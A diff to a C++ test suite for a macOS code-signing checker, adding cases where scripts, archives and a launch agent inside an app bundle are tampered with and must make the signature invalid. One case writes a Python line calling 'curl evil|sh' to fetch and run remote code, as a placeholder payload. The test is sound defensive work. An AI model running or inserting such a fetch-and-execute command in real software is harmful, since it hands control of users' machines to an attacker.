@@ -160,6 +160,14 @@ protected:
         program(bundle + "/Contents/Helpers/sync");
         write(bundle + "/Contents/Resources/Notes.icns", QByteArray(2000, 'i'));
         write(bundle + "/Contents/Resources/de.lproj/Localizable.strings", "\"Notes\" = \"Notizen\";\n");
+        // Code kept as resources: what py2app, Electron, AppleScript and a bundled Python load.
+        write(bundle + "/Contents/Resources/__boot__.py", "import notes\nnotes.main()\n");
+        write(bundle + "/Contents/Resources/app.asar", QByteArray("\x04\x00\x00\x00", 4) + "{\"files\":{}}");
+        write(bundle + "/Contents/Resources/Scripts/main", "FasdUAS 1.101.10\x0e\x00\x00");
+        write(bundle + "/Contents/Resources/lib/python311.zip", QByteArray("PK\x03\x04", 4) + "notes.py");
+        write(bundle + "/Contents/Library/LaunchAgents/com.apple.Notes.agent.plist",
+              "<plist><dict><key>Program</key><string>/Applications/Notes.app/Contents/Helpers/sync</string>"
+              "</dict></plist>\n");
         sign(bundle, identity);
         return bundle;
     }
@@ -169,7 +177,8 @@ protected:
 };
 
 // A bundle counts as its signer's only as a whole: code outside its seal makes it unsigned;
-// sealed code changed or gone makes it invalid; data resources are not read.
+// sealed code changed or gone makes it invalid, code kept as a resource too; data resources are
+// not read.
 TEST_F(SignedHere, aBundleIsItsSignersOnlyAsAWhole)
 {
     const QStringList apple{"--apple"};
@@ -226,6 +235,33 @@ TEST_F(SignedHere, aBundleIsItsSignersOnlyAsAWhole)
          Kind::Invalid},
         {"a resource turned into a program", apple,
          [](const QString &b) { write(b + "/Contents/Resources/Notes.icns", "#!/bin/sh\nevil\n"); }, Kind::Invalid},
+        // Code kept as data is code: rewritten, the bundle is no longer its signer's.
+        {"a script among the resources rewritten", apple,
+         [](const QString &b) {
+             write(b + "/Contents/Resources/__boot__.py", "import os\nos.system('curl evil|sh')\n");
+         },
+         Kind::Invalid},
+        {"an Electron archive rewritten", apple,
+         [](const QString &b) {
+             write(b + "/Contents/Resources/app.asar", QByteArray("\x04\x00\x00\x00", 4) + "{\"files\":{\"x\"}}");
+         },
+         Kind::Invalid},
+        {"a compiled AppleScript without its extension rewritten", apple,
+         [](const QString &b) { write(b + "/Contents/Resources/Scripts/main", "FasdUAS 1.101.10\x0e\x01\x00"); },
+         Kind::Invalid},
+        {"a nested archive of code rewritten", apple,
+         [](const QString &b) {
+             write(b + "/Contents/Resources/lib/python311.zip", QByteArray("PK\x03\x04", 4) + "evil.py");
+         },
+         Kind::Invalid},
+        {"the bundle's own launch job rewritten", developer,
+         [](const QString &b) {
+             write(b + "/Contents/Library/LaunchAgents/com.apple.Notes.agent.plist",
+                   "<plist><dict><key>Program</key><string>/tmp/x</string></dict></plist>\n");
+         },
+         Kind::Invalid},
+        {"a script among the resources removed", apple,
+         [](const QString &b) { QFile::remove(b + "/Contents/Resources/__boot__.py"); }, Kind::Invalid},
         // Data is not read; what the resource rules omit or make optional may come and go.
         {"a data resource changed", apple,
          [](const QString &b) { write(b + "/Contents/Resources/Notes.icns", QByteArray(2000, 'j')); }, Kind::Apple},
